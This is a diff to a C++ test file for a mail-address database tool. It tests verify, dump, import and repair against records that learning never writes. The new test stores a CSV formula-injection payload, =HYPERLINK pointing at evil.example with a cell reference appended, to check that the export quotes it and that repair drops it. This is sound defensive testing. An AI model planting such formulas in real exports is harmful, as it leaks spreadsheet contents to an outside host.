@@ -60,7 +60,7 @@ TEST_F(DbTool, ListShowsClassCountersTimesAndAddress) {
               "bad        0    1  " + local(kJan2007) + "  " + local(kJan2007) + "  alpha@example.com\n"
               "good       3    0  " + local(kJan2007 + 60) + "  " + local(kJan2007 + 30) + "  beta@example.com\n"
               "mixed      2    5  " + local(kJan2007 + 3600) + "  " + local(kJan2007 + 7200) + "  gamma@example.com\n"
-              "unused     0    0  " + local(kJan2007 + 5) + "  " + local(kJan2007 + 5) + "  semi;colon@example.com\n"
+              "unused     0    0  " + local(kJan2007 + 5) + "  " + local(kJan2007 + 5) + "  semi+colon@example.com\n"
               "4 of 4 records\n");
     EXPECT_EQ(run.errors, "");
 }
@@ -90,7 +90,7 @@ TEST_F(DbTool, FiltersPickClassesInTheExportForm) {
 TEST_F(DbTool, ADumpImportedIntoAnEmptyDatabaseGivesTheSameBytes) {
     // Backing up and restoring: every counter, time and byte comes back, also
     // in a zone with summer time, where the local times are an hour apart.
-    std::vector<Rec> records(kFour.begin(), kFour.begin() + 3);  // not the one with ";", which learning never writes
+    std::vector<Rec> records(kFour.begin(), kFour.begin() + 3);  // not the unused one
     records.push_back({"summer@example.com", 1, 1, 1184000000, 1184003600});  // July 2007
     records.push_back({"-list@example.com", 0, 2, kJan2007, kJan2007});      // exported as '-list@...
     // Apostrophes of their own, which the export marks too, so that these stay three records.
@@ -697,6 +697,49 @@ TEST_F(DbTool, ListTheCheckAndLearningAgreeOnDamagedDatabases) {
     }
 }
 
+// A record learning could not have written (an older import could store
+// one): verify names it, repair drops it, and the dump quotes its address as
+// CSV quotes a field that holds the separator, so that no cell of a line
+// begins like a formula.
+TEST_F(DbTool, ARecordLearningNeverWritesIsNamedDroppedAndQuoted) {
+    const std::string formula = "x;=HYPERLINK(\"http://evil.example/?\"&A1)@e";
+    const Rec alpha = kFour[0], odd = {formula, 0, 1, kJan2007, kJan2007};
+    const std::string bytes = given(db_of({alpha, odd}));
+    const auto verified = veltrap_db({"verify"});
+    EXPECT_EQ(verified.exitCode, kDamaged);
+    EXPECT_EQ(text(verified.output), db_path() + ": damaged\n"
+                                     "  1 record the plug-in never counts, whose address learning never writes "
+                                     "(repair drops it)\n"
+                                     "  at offset 76: the address " + formula + ", which learning never writes\n");
+
+    const auto dump = veltrap_db({"dump"});
+    EXPECT_EQ(dump.exitCode, kOk) << dump.errors;
+    const std::string quoted = "\"x;=HYPERLINK(\"\"http://evil.example/?\"\"&A1)@e\"";
+    EXPECT_EQ(text(dump.output), kHeading + "\n" + csv_line(alpha) + "\n" + quoted +
+                                     ";0;1;" + local(kJan2007) + ";" + local(kJan2007) + "\n");
+    // No cell of any line, split as CSV splits it, begins like a formula.
+    for (const std::string& line : {csv_line(alpha), quoted + ";0;1;" + local(kJan2007) + ";" + local(kJan2007)}) {
+        bool inQuotes = false, cellStart = true;
+        for (const char c : line) {
+            if (cellStart && !inQuotes) EXPECT_EQ(std::string("=+-@").find(c), std::string::npos) << line;
+            cellStart = false;
+            if (c == '"') inQuotes = !inQuotes;
+            else if (c == ';' && !inQuotes) cellStart = true;
+        }
+    }
+    // Read back, the quoted line names the address it stands for.
+    test::write_file(test::data_file("odd.csv"), kHeading + "\r\n" + quoted + ";0;1;" + local(kJan2007) + ";" +
+                                                     local(kJan2007) + "\r\n");
+    const auto imported = veltrap_db({"import", test::data_file("odd.csv")});
+    EXPECT_EQ(imported.exitCode, kBadImport);
+    EXPECT_TRUE(contains(imported.errors, "address \"" + formula + "\": is no address learning writes")) << imported.errors;
+
+    const auto repaired = veltrap_db({"repair"});
+    EXPECT_EQ(repaired.exitCode, kOk) << repaired.errors;
+    EXPECT_EQ(bytes_of(db_path()), db_of({alpha}));
+    EXPECT_EQ(bytes_of(bak_path()), bytes);
+}
+
 TEST_F(DbTool, ARepairedDatabaseIsReadByThePlugin) {
     given(db_header(3) + kTwo + db_record("gamma@example.com", 5, 6, 500, 600).substr(0, 7));
     const auto run = veltrap_db({"repair"});
@@ -726,7 +769,7 @@ TEST_F(DbTool, RemoveDropsExactlyTheNamedRecords) {
                                     ")\ndry run: " + db_path() + " is unchanged\n");
     expect_unchanged(old);
 
-    const auto run = veltrap_db({"remove", "beta@example.com", "semi;colon@example.com"});
+    const auto run = veltrap_db({"remove", "beta@example.com", "semi+colon@example.com"});
     EXPECT_EQ(run.exitCode, kOk) << run.errors;
     expect_rewritten(old, {kFour[0], kFour[2]});
     expect_plugin_reads({kFour[0], kFour[2]});
@@ -854,13 +897,14 @@ TEST_F(DbTool, ImportNamesTheLineTheFieldAndWhyForALineThatIsNotAnExportLine) {
         // its own, or a CSV reader would take for quotes: none is stored.
         {"new@example.com;=HYPERLINK(\"http://x.example/\");1;0;" + time + ";" + time,
          "address \"new@example.com;=HYPERLINK(\"http://x.example/\")\": " + kNeverLearned},
-        {"\"new@example.com\";1;0;" + time + ";" + time, "address \"\"new@example.com\"\": " + kNeverLearned},
+        {"\"new;old@example.com\";1;0;" + time + ";" + time, "address \"new;old@example.com\": " + kNeverLearned},
+        {"\"\"\"new@example.com\"\"\";1;0;" + time + ";" + time, "address \"\"new@example.com\"\": " + kNeverLearned},
         {"<new@example.com>;1;0;" + time + ";" + time, "address \"<new@example.com>\": " + kNeverLearned},
         {"new,old@example.com;1;0;" + time + ";" + time, "address \"new,old@example.com\": " + kNeverLearned},
         {"new(c)@[192.0.2.1];1;0;" + time + ";" + time, "address \"new(c)@[192.0.2.1]\": " + kNeverLearned},
         {std::string(256, 'a') + ";1;0;" + time + ";" + time,
          "address \"" + std::string(60, 'a') + "\": longer than the 255 bytes a record holds"},
-        {std::string(400, 'a'), "longer than any export line"},
+        {std::string(700, 'a'), "longer than any export line"},
     };
     for (const auto& c : cases) {
         test::write_file(csv, kHeading + "\r\n" + good + "\r\n" + c.line + "\r\n");
